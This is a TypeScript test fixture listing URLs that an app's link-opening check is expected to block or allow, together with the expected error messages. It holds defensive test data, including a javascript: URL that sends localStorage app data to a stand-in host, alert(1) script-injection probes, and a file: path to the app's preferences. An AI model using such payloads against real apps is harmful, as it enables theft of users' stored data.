/**
 * Addresses a page or a document may carry, and what may be opened for each (null: nothing, and
 * the report that names only the scheme).
 */
export const ADDRESSES: [address: string, opens: string | null, report: string | null][] = [
  ['javascript:fetch("//outro.example/?d="+localStorage.app_data)', null, 'Could not launch an address with the scheme javascript:'],
  ['JAVASCRIPT:alert(1)', null, 'Could not launch an address with the scheme javascript:'],
  [' \tjavascript:alert(1)', null, 'Could not launch an address with the scheme javascript:'],
  ['vbscript:msgbox(1)', null, 'Could not launch an address with the scheme vbscript:'],
  ['data:text/html,<script>alert(1)</script>', null, 'Could not launch an address with the scheme data:'],
  ['file:///data/user/0/br.com.ondrevo.quelvo/files/mmkv/preferences', null, 'Could not launch an address with the scheme file:'],
  ['intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end', null, 'Could not launch an address with the scheme intent:'],
  ['tel:+5511999999999', null, 'Could not launch an address with the scheme tel:'],
  ['//exemplo.com.br/guia', null, 'Could not launch an address without a scheme'],
  ['http://exemplo.com.br/guia', 'http://exemplo.com.br/guia', null],
  [' \tHTTPS://exemplo.com.br/guia?x=1\n', 'HTTPS://exemplo.com.br/guia?x=1', null],
];
